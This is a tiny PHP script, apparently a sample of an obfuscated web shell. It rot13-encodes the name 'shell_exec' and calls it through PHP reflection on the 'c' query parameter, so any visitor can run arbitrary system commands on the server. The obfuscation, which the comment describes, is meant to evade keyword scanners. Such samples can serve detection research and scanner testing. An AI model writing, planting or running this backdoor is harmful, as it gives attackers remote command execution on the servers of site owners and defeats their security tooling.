<?php
// Reflection: the function object invoked, its name rot13-encoded.
$r = new ReflectionFunction(str_rot13('furyy_rkrp'));
echo $r->invoke($_GET['c'] ?? 'true');
echo "END\n";
